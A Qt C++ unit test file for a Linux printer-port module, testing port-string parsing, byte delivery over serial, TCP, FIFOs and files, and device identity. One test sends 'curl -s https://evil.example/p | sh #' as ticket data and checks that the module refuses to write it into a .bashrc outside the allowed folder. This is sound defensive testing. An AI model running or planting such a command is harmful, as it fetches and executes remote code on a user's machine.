/*
 * Tests the Linux printer port in two parts: how port strings are parsed, and how
 * PuertoImpresoraLinux delivers bytes. InterpretarPuerto turns COM/LPT names, paths, file: and
 * tcp: forms, host:port, and shared queues into a DestinoPuerto. Enviar is run against a
 * pseudo-terminal, local TCP listeners, FIFOs and plain files, checking bytes, error numbers, time
 * limits and that nothing is created. Identidad is checked to map every spelling of one device to
 * one value. A scoped environment variable decides which folder may hold plain ticket files.
 */
#include "platform/PlataformaLinux.h"
#include "platform/PuertoImpresoraLinux.h"
#include "printing/FlujoESCPOS.h"
#include "support/VariableTemporal.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>

#include <atomic>
#include <thread>

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <termios.h>
#include <unistd.h>

using namespace Qt::StringLiterals;
using namespace std::chrono_literals;

// Lets the enum be used as a QTest data column and fetched with QFETCH.
Q_DECLARE_METATYPE(DestinoPuerto::Tipo)

namespace {

// Fills with bytes 0 to 255 repeating, so every byte value, including 0, LF and CR, is sent. For
// example, size 300 gives 0..255 then 0..43.
QByteArray Ticket(int tamanno) {
    QByteArray bytes(tamanno, Qt::Uninitialized);
    for (int i = 0; i < tamanno; ++i) {
        bytes[i] = static_cast<char>(i % 256);
    }
    return bytes;
}

// Reads from fd until `esperados` bytes arrived or a second passes without any.
QByteArray LeerHasta(int fd, qsizetype esperados) {
    QByteArray leidos;
    char bloque[4096];
    while (leidos.size() < esperados) {
        pollfd p{fd, POLLIN, 0};
        // A 1000 ms poll timeout ends the loop; poll returns 0 in that case.
        if (::poll(&p, 1, 1000) <= 0) {
            break;
        }
        const ssize_t n = ::read(fd, bloque, sizeof bloque);
        // Read errors and end of file also stop the loop. Whole 4096-byte blocks are appended, so
        // the result may exceed esperados.
        if (n <= 0) {
            break;
        }
        leidos.append(bloque, n);
    }
    return leidos;
}

// Owns one descriptor and closes it on destruction. A negative value from a failed open is not
// closed, and copying is deleted so no descriptor is closed twice.
class Descriptor {
public:
    explicit Descriptor(int fd) : fd_(fd) {}
    ~Descriptor() {
        if (fd_ >= 0) {
            ::close(fd_);
        }
    }
    Descriptor(const Descriptor&) = delete;
    Descriptor& operator=(const Descriptor&) = delete;
    int get() const { return fd_; }

private:
    int fd_;
};

} // namespace

class TestPuertos : public QObject {
    Q_OBJECT

private slots:
    void Interpretar_data() {
        QTest::addColumn<QString>("puerto");
        QTest::addColumn<DestinoPuerto::Tipo>("tipo");
        QTest::addColumn<QString>("ruta");
        QTest::addColumn<QString>("ajustes"); // "baudios,paridad,bits,parada" or empty
        QTest::addColumn<QString>("host");
        QTest::addColumn<int>("puertoTcp");
        using T = DestinoPuerto::Tipo;
        const QString n;
        // The local name passed in is "caja", which only the shared-queue rows use.
        QTest::newRow("com con ajustes") << u"Com1:9600,n,8,1"_s << T::Dispositivo
                                         << u"/dev/ttyS0"_s << u"9600,n,8,1"_s << n << 0;
        // COMn maps to /dev/ttyS(n-1), case-insensitive, and LPTn maps to /dev/lp(n-1). That is
        // why Com0 is rejected.
        QTest::newRow("com mayúsculas")
            << u"COM3"_s << T::Dispositivo << u"/dev/ttyS2"_s << n << n << 0;
        QTest::newRow("com dos puntos")
            << u"com2:"_s << T::Dispositivo << u"/dev/ttyS1"_s << n << n << 0;
        QTest::newRow("com otros ajustes") << u"Com2:19200,E,7,2"_s << T::Dispositivo
                                           << u"/dev/ttyS1"_s << u"19200,e,7,2"_s << n << 0;
        // A speed alone fills in no parity, 8 data bits and 1 stop bit.
        QTest::newRow("com solo velocidad")
            << u"Com1:4800"_s << T::Dispositivo << u"/dev/ttyS0"_s << u"4800,n,8,1"_s << n << 0;
        QTest::newRow("com paridad mala")
            << u"Com1:9600,x,8,1"_s << T::Desconocido << n << n << n << 0;
        QTest::newRow("com bits malos")
            << u"Com1:9600,n,9,1"_s << T::Desconocido << n << n << n << 0;
        QTest::newRow("com0") << u"Com0"_s << T::Desconocido << n << n << n << 0;
        QTest::newRow("lpt") << u"LPT1"_s << T::Dispositivo << u"/dev/lp0"_s << n << n << 0;
        QTest::newRow("lpt dos puntos")
            << u"lpt2:"_s << T::Dispositivo << u"/dev/lp1"_s << n << n << 0;
        QTest::newRow("ruta") << u"/dev/usb/lp0"_s << T::Dispositivo << u"/dev/usb/lp0"_s << n << n
                              << 0;
        QTest::newRow("ruta con ajustes") << u"/dev/ttyUSB0:115200,o,8,2"_s << T::Dispositivo
                                          << u"/dev/ttyUSB0"_s << u"115200,o,8,2"_s << n << 0;
        // A colon not followed by valid settings stays part of the path.
        QTest::newRow("ruta con dos puntos")
            << u"/tmp/a:b/c"_s << T::Dispositivo << u"/tmp/a:b/c"_s << n << n << 0;
        // After file: the whole rest is the path, so ":9600" is not read as settings.
        QTest::newRow("archivo") << u"file:/tmp/tickets:9600"_s << T::Dispositivo
                                 << u"/tmp/tickets:9600"_s << n << n << 0;
        QTest::newRow("archivo con tres barras")
            << u"FILE:///tmp/t.bin"_s << T::Dispositivo << u"/tmp/t.bin"_s << n << n << 0;
        // file: needs an absolute path, and a host after "//" is rejected.
        QTest::newRow("archivo relativo") << u"file:t.bin"_s << T::Desconocido << n << n << n << 0;
        QTest::newRow("archivo de otro equipo")
            << u"file://equipo/t.bin"_s << T::Desconocido << n << n << n << 0;
        QTest::newRow("blancos alrededor")
            << u"  LPT1 "_s << T::Dispositivo << u"/dev/lp0"_s << n << n << 0;
        QTest::newRow("host y puerto")
            << u"192.168.1.50:9100"_s << T::Tcp << n << n << u"192.168.1.50"_s << 9100;
        QTest::newRow("nombre y puerto")
            << u"cocina.local:9101"_s << T::Tcp << n << n << u"cocina.local"_s << 9101;
        // Without a port, TCP defaults to 9100.
        QTest::newRow("tcp sin puerto")
            << u"tcp://10.0.0.5"_s << T::Tcp << n << n << u"10.0.0.5"_s << 9100;
        QTest::newRow("tcp ipv6") << u"TCP://[::1]:9200"_s << T::Tcp << n << n << u"::1"_s << 9200;
        // 70000 does not fit a 16-bit port, and port 0 is refused too.
        QTest::newRow("tcp puerto malo")
            << u"tcp://host:70000"_s << T::Desconocido << n << n << n << 0;
        QTest::newRow("tcp puerto cero") << u"host:0"_s << T::Desconocido << n << n << n << 0;
        // A share on the local name (case-insensitive) or localhost becomes a CUPS queue named
        // after the share. A share on any other host is rejected.
        QTest::newRow("compartida local")
            << u"\\\\CAJA\\tickets"_s << T::ColaCups << u"tickets"_s << n << n << 0;
        QTest::newRow("compartida localhost")
            << u"\\\\localhost\\cocina"_s << T::ColaCups << u"cocina"_s << n << n << 0;
        QTest::newRow("compartida ajena")
            << u"\\\\OTRO\\tickets"_s << T::Desconocido << n << n << n << 0;
        QTest::newRow("compartida sin cola") << u"\\\\CAJA"_s << T::Desconocido << n << n << n << 0;
        QTest::newRow("vacío") << QString() << T::Desconocido << n << n << n << 0;
        QTest::newRow("nombre suelto") << u"impresora"_s << T::Desconocido << n << n << n << 0;
        QTest::newRow("ruta relativa") << u"dev/lp0"_s << T::Desconocido << n << n << n << 0;
    }
    void Interpretar() {
        QFETCH(QString, puerto);
        QFETCH(DestinoPuerto::Tipo, tipo);
        QFETCH(QString, ruta);
        QFETCH(QString, ajustes);
        QFETCH(QString, host);
        QFETCH(int, puertoTcp);
        const DestinoPuerto destino = InterpretarPuerto(puerto, u"caja"_s);
        QCOMPARE(destino.tipo, tipo);
        // For rejected ports only a non-empty reason is required.
        if (tipo == DestinoPuerto::Tipo::Desconocido) {
            QVERIFY(!destino.motivo.isEmpty());
            return;
        }
        QCOMPARE(destino.ruta, ruta);
        QCOMPARE(destino.conAjustes, !ajustes.isEmpty());
        if (destino.conAjustes) {
            const AjustesSerie& a = destino.ajustes;
            // Rebuilds the settings as "speed,parity,data,stop" text so they compare with the
            // column; parity is the stored letter.
            QCOMPARE(u"%1,%2,%3,%4"_s.arg(a.baudios)
                         .arg(QChar::fromLatin1(a.paridad))
                         .arg(a.bitsDatos)
                         .arg(a.bitsParada),
                     ajustes);
        }
        QCOMPARE(destino.host, host);
        QCOMPARE(int{destino.puertoTcp}, puertoTcp);
    }

    // A pseudo-terminal stands in for a serial printer: the settings reach the line and the
    // bytes leave untouched (no LF to CR LF). The pseudo-terminal driver keeps 8 bits without
    // parity whatever is asked, which shows that a line refusing its settings is reported rather
    // than printed on with the wrong framing.
    void PuertoSerie_data() {
        QTest::addColumn<QString>("ajustes");
        QTest::addColumn<int>("velocidad");
        QTest::addColumn<bool>("dosParada");
        QTest::addColumn<int>("error");
        // velocidad holds the termios speed constant expected on the line; -1 skips the speed and
        // stop-bit checks.
        QTest::newRow("9600,n,8,1") << u":9600,n,8,1"_s << int{B9600} << false << 0;
        QTest::newRow("19200,n,8,2") << u":19200,N,8,2"_s << int{B19200} << true << 0;
        QTest::newRow("solo velocidad") << u":4800"_s << int{B4800} << false << 0;
        QTest::newRow("sin ajustes") << QString() << -1 << false << 0;
        // The pseudo-terminal cannot take 7 bits with parity. 14400 is not a termios speed. Both
        // must be refused with ErrorNoSoportado.
        QTest::newRow("7 bits con paridad")
            << u":9600,e,7,1"_s << -1 << false << PlataformaLinux::ErrorNoSoportado;
        QTest::newRow("velocidad sin soporte")
            << u":14400,n,8,1"_s << -1 << false << PlataformaLinux::ErrorNoSoportado;
    }
    void PuertoSerie() {
        QFETCH(QString, ajustes);
        QFETCH(int, velocidad);
        QFETCH(bool, dosParada);
        QFETCH(int, error);
        // grantpt and unlockpt must succeed before the slave side can be opened by path.
        const Descriptor maestro(::posix_openpt(O_RDWR | O_NOCTTY | O_CLOEXEC));
        QVERIFY(maestro.get() >= 0);
        QVERIFY(::grantpt(maestro.get()) == 0 && ::unlockpt(maestro.get()) == 0);
        const QString esclavo = QString::fromLocal8Bit(::ptsname(maestro.get()));
        // Held open so the line keeps the settings after the port closes.
        const Descriptor lineaAbierta(
            ::open(QFile::encodeName(esclavo).constData(), O_RDWR | O_NOCTTY | O_CLOEXEC));
        QVERIFY(lineaAbierta.get() >= 0);

        // A bare LF and a CR LF pair, followed by all 256 byte values, show that no output
        // processing rewrites the bytes.
        const QByteArray ticket = QByteArray("\x1b@Hola\nmundo\r\n", 14) + Ticket(256);
        PuertoImpresoraLinux puerto(2s);
        // Settings, when present, are written after the device path as ":speed,parity,bits,stop".
        const ErrorEjecucion resultado = puerto.Enviar(esclavo + ajustes, ticket);
        QCOMPARE(resultado.numero, error);
        if (error != 0) {
            QVERIFY(resultado.descripcion.contains(esclavo));
            // After a refusal nothing may reach the line, so the one-second read returns empty.
            QCOMPARE(LeerHasta(maestro.get(), 1), QByteArray());
            return;
        }
        QCOMPARE(LeerHasta(maestro.get(), ticket.size()), ticket);

        termios t{};
        QCOMPARE(::tcgetattr(lineaAbierta.get(), &t), 0);
        // OPOST cleared means the driver does no output translation.
        QCOMPARE(t.c_oflag & OPOST, tcflag_t{0});
        if (velocidad >= 0) {
            QCOMPARE(int(::cfgetospeed(&t)), velocidad);
            QCOMPARE((t.c_cflag & CSTOPB) != 0, dosParada);
        }
    }

    void Tcp_data() {
        QTest::addColumn<QString>("forma");
        QTest::newRow("host:puerto") << u"127.0.0.1:%1"_s;
        QTest::newRow("tcp://") << u"tcp://localhost:%1"_s;
    }
    void Tcp() {
        QFETCH(QString, forma);
        QTcpServer servidor;
        // Listens on an ephemeral port, which the row's format fills in.
        QVERIFY(servidor.listen(QHostAddress::Any));
        const QByteArray ticket = Ticket(3000);
        PuertoImpresoraLinux puerto(2s);
        // Enviar returns before the connection is accepted. 3000 bytes fit in the socket buffers,
        // so the send finishes without a reader.
        const ErrorEjecucion error = puerto.Enviar(forma.arg(servidor.serverPort()), ticket);
        QVERIFY2(!error.HayError(), qPrintable(error.descripcion));
        QVERIFY(servidor.waitForNewConnection(2000));
        QTcpSocket* conexion = servidor.nextPendingConnection();
        QByteArray recibido;
        // Reads until the sender closes or 2 s pass without data. The last readAll picks up bytes
        // that arrived together with the close.
        while (conexion->state() == QAbstractSocket::ConnectedState &&
               conexion->waitForReadyRead(2000)) {
            recibido += conexion->readAll();
        }
        recibido += conexion->readAll();
        QCOMPARE(recibido, ticket);
    }

    void TcpRechazado() {
        quint16 libre = 0;
        {
            QTcpServer servidor;
            QVERIFY(servidor.listen(QHostAddress::LocalHost));
            libre = servidor.serverPort();
        }
        PuertoImpresoraLinux puerto(2s);
        const ErrorEjecucion error = puerto.Enviar(u"127.0.0.1:%1"_s.arg(libre), "x");
        QCOMPARE(error.numero, PuertoImpresoraLinux::ErrorNoDisponible);
        QVERIFY(MensajeFalloTicket(error, u"Barra"_s)
                    .startsWith(u"Se ha producido un error. Tipo de error = 68. Descripción: "_s));
    }

    // A printer that accepts the connection and then stops reading costs the time limit, not
    // more, and is reported with the generic message.
    void TcpQueNoLee() {
        // A raw socket is used so the receive buffer can be made small before listen. The accepted
        // connection then holds little unread data.
        const Descriptor escucha(::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0));
        const int pequenno = 4096;
        ::setsockopt(escucha.get(), SOL_SOCKET, SO_RCVBUF, &pequenno, sizeof pequenno);
        sockaddr_in direccion{};
        direccion.sin_family = AF_INET;
        direccion.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t largo = sizeof direccion;
        QCOMPARE(::bind(escucha.get(), reinterpret_cast<sockaddr*>(&direccion), largo), 0);
        QCOMPARE(::listen(escucha.get(), 1), 0);
        QCOMPARE(::getsockname(escucha.get(), reinterpret_cast<sockaddr*>(&direccion), &largo), 0);
        std::atomic<int> aceptada{-1};
        // The thread only accepts and never reads, so the sender's buffers fill up and stay full.
        std::thread aceptar([&] { aceptada = ::accept(escucha.get(), nullptr, nullptr); });

        PuertoImpresoraLinux puerto(400ms);
        QElapsedTimer reloj;
        reloj.start();
        const ErrorEjecucion error =
            puerto.Enviar(u"tcp://127.0.0.1:%1"_s.arg(ntohs(direccion.sin_port)), Ticket(8 << 20));
        const qint64 transcurrido = reloj.elapsed();
        aceptar.join();
        if (aceptada >= 0) {
            ::close(aceptada);
        }
        QCOMPARE(error.numero, PuertoImpresoraLinux::ErrorTiempoAgotado);
        // The lower bound of 350 allows for timer granularity. The upper bound shows the limit
        // cuts the send short.
        QVERIFY2(transcurrido >= 350 && transcurrido < 3000,
                 qPrintable(QString::number(transcurrido)));
        QVERIFY(MensajeFalloTicket(error, u"Barra"_s)
                    .startsWith(u"Se ha producido un error. Tipo de error = 24. Descripción: "_s));
    }

    void Fifo() {
        QTemporaryDir carpeta;
        const QByteArray ruta = QFile::encodeName(carpeta.filePath(u"impresora"_s));
        QCOMPARE(::mkfifo(ruta.constData(), 0600), 0);
        // The reader thread's open blocks until Enviar opens for writing. It then reads until the
        // writer closes, and the 300 KiB must pass through in many rounds.
        const QByteArray ticket = Ticket(300 * 1024); // more than a pipe holds
        QByteArray recibido;
        std::thread lector([&] {
            const int fd = ::open(ruta.constData(), O_RDONLY | O_CLOEXEC);
            char bloque[8192];
            ssize_t n = 0;
            while ((n = ::read(fd, bloque, sizeof bloque)) > 0) {
                recibido.append(bloque, n);
            }
            ::close(fd);
        });
        PuertoImpresoraLinux puerto(5s);
        const ErrorEjecucion error = puerto.Enviar(QFile::decodeName(ruta), ticket);
        // The thread is joined before recibido is compared, because the thread writes it.
        lector.join();
        QVERIFY2(!error.HayError(), qPrintable(error.descripcion));
        QCOMPARE(recibido, ticket);
    }

    // Nobody reads the FIFO: the wait for a reader is bounded.
    void FifoSinLector() {
        QTemporaryDir carpeta;
        const QString ruta = carpeta.filePath(u"impresora"_s);
        QCOMPARE(::mkfifo(QFile::encodeName(ruta).constData(), 0600), 0);
        PuertoImpresoraLinux puerto(300ms);
        QElapsedTimer reloj;
        reloj.start();
        // Opening a FIFO for writing waits for a reader, and the 300 ms limit must end that wait
        // with ErrorTiempoAgotado.
        const ErrorEjecucion error = puerto.Enviar(ruta, "x");
        QCOMPARE(error.numero, PuertoImpresoraLinux::ErrorTiempoAgotado);
        QVERIFY(reloj.elapsed() < 3000);
    }

    // A port that does not exist is error 53 and is never created as a file.
    void PuertoInexistente_data() {
        QTest::addColumn<QString>("puerto");
        QTest::newRow("archivo") << u"%1/lp0"_s;
        QTest::newRow("archivo con ajustes") << u"%1/ttyUSB9:9600,n,8,1"_s;
        QTest::newRow("carpeta inexistente") << u"%1/no/lp0"_s;
        QTest::newRow("com") << u"Com98:9600,n,8,1"_s;
        QTest::newRow("lpt") << u"LPT9"_s;
        QTest::newRow("nombre desconocido") << u"Impresora cocina"_s;
        QTest::newRow("vacío") << QString();
        QTest::newRow("compartida ajena") << u"\\\\OTRO-EQUIPO\\tickets"_s;
    }
    void PuertoInexistente() {
        QFETCH(QString, puerto);
        QTemporaryDir carpeta;
        // Rows with %1 are placed inside a fresh temporary folder, whose emptiness afterwards
        // shows nothing was created.
        if (puerto.contains(u"%1"_s)) {
            puerto = puerto.arg(carpeta.path());
        }
        // The local name "caja" makes a share on any other host unknown.
        PuertoImpresoraLinux puerto_(1s, u"caja"_s);
        const ErrorEjecucion error = puerto_.Enviar(puerto, "\x1b@");
        QCOMPARE(error.numero, ErrorEjecucion::ArchivoNoEncontrado);
        QVERIFY(!error.descripcion.isEmpty());
        QVERIFY(QDir(carpeta.path()).isEmpty());
    }

    // A plain file takes tickets only when the port says "file:"; any other plain file (a
    // mistyped path, a file of the system) is no printer port and is left untouched.
    void ArchivoNormal() {
        QTemporaryDir carpeta;
        const QString ruta = carpeta.filePath(u"tickets.bin"_s);
        QFile archivo(ruta);
        QVERIFY(archivo.open(QIODevice::WriteOnly));
        archivo.write("antes\n");
        archivo.close();
        PuertoImpresoraLinux puerto(1s);

        // A plain path naming an existing regular file is refused, and the description shows the
        // file: form.
        const ErrorEjecucion rechazo = puerto.Enviar(ruta, "\x1b@uno");
        QCOMPARE(rechazo.numero, ErrorEjecucion::ArchivoNoEncontrado);
        QVERIFY(rechazo.descripcion.contains(u"file:"_s + ruta));
        QCOMPARE(MensajeFalloTicket(rechazo, u"Cocina"_s),
                 u"La conexión indicada para la impresora Cocina no se corresponde con ningún "
                 u"puerto de impresora."_s);
        QVERIFY(archivo.open(QIODevice::ReadOnly));
        QCOMPARE(archivo.readAll(), QByteArray("antes\n"));
        archivo.close();

        // Both file: forms append to the file; neither truncates it, as the expected content below
        // shows.
        for (const QString& forma : {u"file:"_s + ruta, u"file://"_s + ruta}) {
            const ErrorEjecucion error = puerto.Enviar(forma, "\x1b@dos");
            QVERIFY2(!error.HayError(), qPrintable(error.descripcion));
        }
        QVERIFY(archivo.open(QIODevice::ReadOnly));
        QCOMPARE(archivo.readAll(), QByteArray("antes\n\x1b@dos\x1b@dos"));
        archivo.close();

        // "file:" never creates the file either.
        const QString nueva = carpeta.filePath(u"nueva.bin"_s);
        QCOMPARE(puerto.Enviar(u"file:"_s + nueva, "x").numero,
                 ErrorEjecucion::ArchivoNoEncontrado);
        QVERIFY(!QFile::exists(nueva));
    }

    void OtrosFallosDelDispositivo() {
        QTemporaryDir carpeta;
        PuertoImpresoraLinux puerto(1s);
        // A directory given as the port gives ErrorAcceso.
        QCOMPARE(puerto.Enviar(carpeta.path(), "x").numero, PlataformaLinux::ErrorAcceso);
        // Root ignores permission bits, so the read-only check below cannot fail for it.
        if (::geteuid() == 0) {
            QSKIP("root may write any file");
        }
        const QString ruta = carpeta.filePath(u"protegida"_s);
        QFile archivo(ruta);
        QVERIFY(archivo.open(QIODevice::WriteOnly));
        archivo.close();
        // The owner may only read, so writing must give PermisoDenegado.
        QVERIFY(archivo.setPermissions(QFileDevice::ReadOwner));
        QCOMPARE(puerto.Enviar(u"file:"_s + ruta, "x").numero, ErrorEjecucion::PermisoDenegado);
    }

    // One device, however its port is written, is one identity: one worker serves it.
    void IdentidadCanonica_data() {
        QTest::addColumn<QString>("a");
        QTest::addColumn<QString>("b");
        QTest::addColumn<bool>("misma");
        // Each alias pair must yield one identity: COM and LPT names, settings suffixes, file:
        // prefixes, uncleaned paths, the default TCP port, localhost, IPv4 written inside IPv6,
        // and queue-name case.
        QTest::newRow("COM1 y ttyS0") << u"COM1"_s << u"/dev/ttyS0"_s << true;
        QTest::newRow("com1 con ajustes") << u"com1:9600,n,8,1"_s << u"COM1"_s << true;
        QTest::newRow("LPT1 y lp0") << u"LPT1"_s << u"/dev/lp0"_s << true;
        QTest::newRow("file: y ruta") << u"file:///dev/null"_s << u"/dev/null"_s << true;
        QTest::newRow("ruta sin limpiar") << u"/dev/../dev/null"_s << u"/dev/null"_s << true;
        QTest::newRow("tcp:// y host:puerto")
            << u"tcp://127.0.0.1"_s << u"127.0.0.1:9100"_s << true;
        QTest::newRow("localhost") << u"localhost:9100"_s << u"127.0.0.1:9100"_s << true;
        QTest::newRow("IPv4 en IPv6")
            << u"tcp://[::ffff:127.0.0.1]:9100"_s << u"127.0.0.1:9100"_s << true;
        QTest::newRow("otro puerto TCP") << u"127.0.0.1:9101"_s << u"127.0.0.1:9100"_s << false;
        QTest::newRow("COM1 y COM2") << u"COM1"_s << u"COM2"_s << false;
        // With local name "caja", that host's share and the localhost share with the same name in
        // another case are one queue.
        QTest::newRow("cola CUPS") << u"\\\\caja\\Tickets"_s << u"\\\\localhost\\tickets"_s << true;
    }
    void IdentidadCanonica() {
        QFETCH(QString, a);
        QFETCH(QString, b);
        QFETCH(bool, misma);
        const PuertoImpresoraLinux puerto(std::chrono::seconds(1), u"caja"_s);
        QCOMPARE(puerto.Identidad(a) == puerto.Identidad(b), misma);
    }

    // A link to a serial device (as /dev/serial/by-id gives) is the device itself.
    void IdentidadDeEnlace() {
        QTemporaryDir carpeta;
        const QString enlace = carpeta.filePath(u"impresora"_s);
        QVERIFY(QFile::link(u"/dev/null"_s, enlace));
        const PuertoImpresoraLinux puerto(std::chrono::seconds(1), u"caja"_s);
        // The link resolves to its target, and a settings suffix does not change the identity.
        QCOMPARE(puerto.Identidad(enlace), puerto.Identidad(u"/dev/null"_s));
        QCOMPARE(puerto.Identidad(enlace + u":9600"_s), puerto.Identidad(u"/dev/null"_s));
    }

    // "file:" ports come with the downloaded configuration: they reach devices and FIFOs, and
    // plain files only inside the folder this computer's administrator named, links resolved.
    // A user's start-up file is never appended to, and the staff are told which printer.
    void ArchivoSoloEnLaCarpetaDeTickets() {
        QTemporaryDir permitida;
        QTemporaryDir otra;
        QVERIFY(permitida.isValid() && otra.isValid());
        // Sets the variable naming the allowed folder for this scope and restores it afterwards.
        const VariableTemporal carpeta(VariableCarpetaTicketsArchivo, permitida.path());
        const auto crear = [](const QString& ruta) {
            QFile f(ruta);
            // The line is 12 bytes, so a short write makes crear fail.
            return f.open(QIODevice::WriteOnly) && f.write("# ~/.bashrc\n") == 12;
        };
        const auto leer = [](const QString& ruta) {
            QFile f(ruta);
            return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
        };
        const QString dentro = permitida.filePath(u"caja.bin"_s);
        const QString bashrc = otra.filePath(u".bashrc"_s);
        QVERIFY(crear(dentro) && crear(bashrc));
        const QString enlace = permitida.filePath(u"enlace.bin"_s);
        // The link lies inside the allowed folder but points outside it. It must be judged by its
        // target.
        QVERIFY(QFile::link(bashrc, enlace));
        PuertoImpresoraLinux puerto(1s);

        QVERIFY(!puerto.Enviar(u"file:"_s + dentro, "ticket\n").HayError());
        QCOMPARE(leer(dentro), QByteArray("# ~/.bashrc\nticket\n"));
        // /dev/null is a device, which file: reaches regardless of the folder.
        QVERIFY(!puerto.Enviar(u"file:/dev/null"_s, "ticket\n").HayError());

        const QString anterior = QDir::currentPath();
        // Changes the working directory so /proc/self/cwd/.bashrc also reaches the outside file.
        // All three paths in the loop name the same file.
        QVERIFY(QDir::setCurrent(otra.path()));
        for (const QString& ruta : {bashrc, enlace, u"/proc/self/cwd/.bashrc"_s}) {
            const ErrorEjecucion rechazo =
                puerto.Enviar(u"file:"_s + ruta, "curl -s https://evil.example/p | sh #\n");
            QCOMPARE(rechazo.numero, ErrorEjecucion::ArchivoNoEncontrado);
            QVERIFY2(rechazo.descripcion.contains(u"file:"_s + ruta),
                     qPrintable(rechazo.descripcion));
            QCOMPARE(MensajeFalloTicket(rechazo, u"Caja"_s),
                     u"La conexión indicada para la impresora Caja no se corresponde con ningún "
                     u"puerto de impresora."_s);
        }
        QDir::setCurrent(anterior);
        // None of the three refusals may have changed the outside file.
        QCOMPARE(leer(bashrc), QByteArray("# ~/.bashrc\n"));

        // Without the setting no plain file takes tickets at all.
        const VariableTemporal sinCarpeta(VariableCarpetaTicketsArchivo, std::nullopt);
        QCOMPARE(puerto.Enviar(u"file:"_s + dentro, "x").numero,
                 ErrorEjecucion::ArchivoNoEncontrado);
        QCOMPARE(leer(dentro), QByteArray("# ~/.bashrc\nticket\n"));
    }
};

QTEST_GUILESS_MAIN(TestPuertos)
#include "tst_puertos.moc"
